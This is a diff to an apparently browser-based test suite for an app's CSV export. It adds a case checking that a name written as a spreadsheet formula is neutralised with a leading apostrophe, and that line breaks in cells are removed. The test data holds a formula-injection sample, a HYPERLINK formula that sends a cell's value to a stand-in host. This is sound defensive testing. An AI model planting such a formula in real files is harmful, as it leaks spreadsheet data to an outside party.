@@ -254,8 +254,9 @@ describe('backup and restore', () => {
 });
 
 describe('files for a spreadsheet and for the lab', () => {
-  it('writes every record as a CSV row, quoting commas, quotes and line breaks', async () => {
-    const text = `A!B!C!D|${record('Rossi, Anna')}|${record('Bruno "Bibi"', { 11: '1' })}|${record('Two\nLines')}`;
+  it('writes every record as a CSV row: commas and quotes quoted, no line break in a cell, no name run as a formula', async () => {
+    const formula = '=HYPERLINK("http://x/?"&A1,"click")';
+    const text = `A!B!C!D|${record('Rossi, Anna')}|${record('Bruno "Bibi"', { 11: '1' })}|${record('Two\nLines')}|${record(formula)}`;
     const s = await openApp(browser, app.url, { acceptDownloads: true, doc: 'Ferna-Razud.html', storage: { [DB_KEY]: text, zerithcheck_lingua: 'ita' } });
     await openList(s);
     const csv = await handedOver(s.page, () => tap(s, '#exportCsv'));
@@ -266,7 +267,8 @@ describe('files for a spreadsheet and for the lab', () => {
         'Altezza destra,Altezza sinistra,DAL,Inclinazione,Angolo Avvolgimento,Diametro destro,Diametro sinistro,Inviato\r\n' +
         `1,"Rossi, Anna",${values},0\r\n` +
         `2,"Bruno ""Bibi""",${values},1\r\n` +
-        `3,"Two\nLines",${values},0\r\n`,
+        `3,Two Lines,${values},0\r\n` +
+        `4,"'=HYPERLINK(""http://x/?""&A1,""click"")",${values},0\r\n`,
     );
     await s.context.close();
   });
